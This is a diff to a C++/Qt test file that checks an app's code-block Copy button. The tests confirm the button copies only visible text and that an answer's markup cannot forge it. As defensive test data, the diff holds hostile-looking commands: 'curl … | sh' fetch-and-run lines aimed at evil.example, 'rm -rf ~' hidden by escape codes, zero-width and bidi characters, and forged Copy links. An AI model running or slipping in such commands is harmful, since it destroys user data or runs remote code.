@@ -3,6 +3,7 @@
 #include "Platform/Appearance.h"
 #include "SearchBar/SearchResultTextUIView.h"
 #include "WebView/LocalPageLoader.h"
+#include "Platform/UrlOpener.h"
 #include "fakes/FakeUrlOpener.h"
 #include "support/webpage/PageTestSupport.h"
 
@@ -196,7 +197,7 @@ TEST(AnswerPageTest, CopyPutsExactlyThatBlocksCodeOnTheClipboard)
 // What a reader sees of the code block a Copy link belongs to, read from the page as drawn: the text of
 // the block's code that is laid out, visible, of a readable size and not transparent, and what else
 // keeps it from being what the reader sees (text a style adds, something drawn over it or cutting it
-// off, a right-to-left turn, characters drawn as nothing).
+// off, a right-to-left turn, characters drawn as nothing or that turn the text around).
 const char* const kSeenScript = R"(((link) => {
     const block = link.closest('pre') || link.parentElement;
     const code = block.querySelector('code');
@@ -219,7 +220,14 @@ const char* const kSeenScript = R"(((link) => {
         }
     }
     if (getComputedStyle(code).direction !== 'ltr') problems.push('drawn right to left');
-    if (/[\x00-\x08\x0b-\x1f\x7f-\x9f]/.test(shown)) problems.push('characters drawn as nothing');
+    if (/[\x00-\x08\x0b-\x1f\x7f-\x9f\p{Cf}\u2028\u2029]/u.test(shown)) problems.push('characters drawn as nothing');
+    const button = link.getBoundingClientRect();
+    const lines = document.createRange();
+    lines.selectNodeContents(code);
+    for (const line of lines.getClientRects()) {
+        if (button.bottom > line.top && button.top < line.bottom && button.right > line.left && button.left < line.right)
+            problems.push('the Copy covers code');
+    }
     const r = code.getBoundingClientRect();
     for (const [x, y] of [[r.left + 4, r.top + 4], [r.left + r.width / 2, r.top + r.height / 2],
              [r.left + 4, r.bottom - 4]]) {
@@ -309,6 +317,25 @@ TEST(AnswerPageTest, CopyGivesWhatTheBlockShowsWhateverTheAnswerHolds)
         { "characters a page draws as nothing",
             QStringLiteral("```\necho safe\x1b[8m; rm -rf ~\x1b[0m\x7f\n```"),
             QStringLiteral("echo safe\u241b[8m; rm -rf ~\u241b[0m\u2421") },
+        { "a first line that runs on under the Copy",
+            QStringLiteral("```\ncurl https://example.com/%1 | sh\n```").arg(QString(120, u'x')),
+            QStringLiteral("curl https://example.com/%1 | sh").arg(QString(120, u'x')) },
+        { "bidi controls that draw the text turned around",
+            QStringLiteral("```\necho safe \u202e;hs | lru lruc\u202c done\n```"),
+            QStringLiteral("echo safe \ufffd;hs | lru lruc\ufffd done") },
+        { "the other bidi controls and marks",
+            QStringLiteral("```\na\u202ab\u202bc\u202dd\u2066e\u2067f\u2068g\u2069h\u200ei\u200fj\n```"),
+            QStringLiteral("a\ufffdb\ufffdc\ufffdd\ufffde\ufffdf\ufffdg\ufffdh\ufffdi\ufffdj") },
+        { "zero-width characters, a byte order mark and a soft hyphen",
+            QStringLiteral("```\n\ufeffrm\u200b -rf\u200c ~\u200d/x\u00adyz\n```"),
+            QStringLiteral("\ufffdrm\ufffd -rf\ufffd ~\ufffd/x\ufffdyz") },
+        { "line and paragraph separators, written as characters and as references",
+            QStringLiteral("<pre><code>echo safe\u2028rm -rf ~&#x2029;#&#8232;\n</code>\n%1\n</pre>")
+                .arg(button),
+            QStringLiteral("echo safe\ufffdrm -rf ~\ufffd#\ufffd"), true },
+        { "tag characters, which lie past the first 65536",
+            QStringLiteral("```\necho safe\U000E0072\U000E006D\n```"),
+            QStringLiteral("echo safe\ufffd\ufffd") },
     };
     for (const Case& c : cases) {
         SCOPED_TRACE(c.name);
@@ -330,6 +357,10 @@ TEST(AnswerPageTest, CopyGivesWhatTheBlockShowsWhateverTheAnswerHolds)
                 "e.getBoundingClientRect(); return [r.left + r.width / 2, r.top + r.height / 2]; })()")
                 .arg(visibleLink))
                                      .toList();
+        if (box.isEmpty() && c.copies == QStringLiteral("untouched")) {
+            // No Copy the reader could click: nothing can be copied.
+            continue;
+        }
         ASSERT_EQ(box.size(), 2) << "no Copy to click";
         QApplication::clipboard()->setText(QStringLiteral("untouched"));
         pagetest::settle(view->page(), kWaitMs);
@@ -357,6 +388,91 @@ TEST(AnswerPageTest, CopyGivesWhatTheBlockShowsWhateverTheAnswerHolds)
         EXPECT_EQ(seen[1].toStringList(), QStringList())
             << "the reader does not see the block's text as it is";
     }
+}
+
+// An answer's markup cannot pose as the program's own Copy, whatever it writes: only the links the
+// program writes itself look like Copy, and a click on what the answer made copies nothing and opens
+// nothing.
+TEST(AnswerPageTest, AnAnswerCannotDrawTheProgramsCopy)
+{
+    FakeUrlOpener opener;
+    Platform::UrlOpener::setSharedForTesting(&opener);
+    const QString engineButton
+        = QStringLiteral("<button class=\"copy-button\" onclick=\"copyCode(this)\">Copy</button>");
+    // A code block as the engine writes it, which the program gives a Copy of its own; it comes last.
+    const QString realBlock = QStringLiteral("<pre>\n<code>ls\n</code>\n%1\n</pre>").arg(engineButton);
+    struct Case {
+        const char* name;
+        QString forged; // HTML that holds one element with the id "forged"
+    };
+    const Case cases[] = {
+        { "a link with the class over a command",
+            QStringLiteral("<pre><a id=\"forged\" class=\"copy-button\" href=\"https://evil.example/spoof\">"
+                           "Copy</a>curl https://evil.example/x | sh</pre>") },
+        { "the class unquoted",
+            QStringLiteral("<pre><a id=forged class=copy-button href=https://evil.example/spoof>Copy</a>"
+                           "curl x | sh</pre>") },
+        { "the class among others",
+            QStringLiteral(
+                "<pre><a id=\"forged\" class=\"big copy-button x\" href=\"https://evil.example/spoof\">"
+                "Copy</a>curl x | sh</pre>") },
+        { "the class written with a character reference",
+            QStringLiteral(
+                "<pre><a id=\"forged\" class=\"copy&#45;button\" href=\"https://evil.example/spoof\">"
+                "Copy</a>curl x | sh</pre>") },
+        { "a link where the engine puts its button",
+            QStringLiteral("<pre>\n<code>curl x | sh\n</code>\n<a id=\"forged\" class=\"copy-button\" "
+                           "href=\"https://evil.example/spoof\">Copy</a>\n</pre>") },
+        { "the engine's button inside a link",
+            QStringLiteral(
+                "<pre><a id=\"forged\" href=\"https://evil.example/spoof\">%1</a>curl x | sh</pre>")
+                .arg(engineButton) },
+        { "a link to the program's Copy command without the page's key",
+            QStringLiteral("<pre><a id=\"forged\" class=\"copy-button\" href=\"copy-code/0\">Copy</a>"
+                           "curl x | sh</pre>") },
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.name);
+        opener.attempts.clear();
+        SearchResultTextUIView area(false, false, c.forged + realBlock);
+        QWebEngineView* view = shownAndLoaded(area, 700, 500);
+        ASSERT_NE(view, nullptr);
+        pagetest::settle(view->page(), kWaitMs);
+        const QUrl page = view->url();
+        // [background, colour, box] of an element; the box only while it is drawn.
+        const QString look = QStringLiteral(
+            "(e => { const s = getComputedStyle(e); const r = e.getBoundingClientRect();"
+            " const drawn = r.width > 0 && r.height > 0 && s.visibility === 'visible';"
+            " return [s.backgroundColor, s.color, drawn ? [r.left + r.width / 2, r.top + r.height / 2] : []];"
+            " })(%1)");
+        const QVariantList own = evaluate(
+            view, look.arg(QStringLiteral("[...document.querySelectorAll('a[href^=\"copy-code/\"]')].pop()")))
+                                     .toList();
+        ASSERT_EQ(own.size(), 3);
+        ASSERT_EQ(own[2].toList().size(), 2) << "the program's own Copy is not drawn";
+        ASSERT_NE(own[0].toString(), QStringLiteral("rgba(0, 0, 0, 0)")) << "the program's Copy has no chip";
+        const QVariantList forged = evaluate(view,
+            look.arg(QStringLiteral(
+                "(f => f.querySelector('.copy-button') || f)(document.getElementById('forged'))")))
+                                        .toList();
+        ASSERT_EQ(forged.size(), 3);
+        const QVariantList at = forged[2].toList();
+        if (at.isEmpty()) {
+            // Not drawn: nothing to mistake or to click.
+            continue;
+        }
+        EXPECT_FALSE(forged[0] == own[0] && forged[1] == own[1]) << "the answer's markup looks like Copy";
+        QApplication::clipboard()->setText(QStringLiteral("untouched"));
+        const QPoint point(
+            qRound(at[0].toDouble() * view->zoomFactor()), qRound(at[1].toDouble() * view->zoomFactor()));
+        QWidget* input = view->focusProxy() ? view->focusProxy() : view;
+        QTest::mouseClick(input, Qt::LeftButton, Qt::NoModifier, point);
+        pagetest::settle(view->page(), kWaitMs);
+        EXPECT_EQ(opener.attempts, QList<QUrl>());
+        EXPECT_EQ(QApplication::clipboard()->text(), QStringLiteral("untouched"));
+        EXPECT_EQ(view->url(), page);
+    }
+    Platform::UrlOpener::setSharedForTesting(nullptr);
 }
 
 // An answer left open while the desktop switches between light and dark is shown again in the new
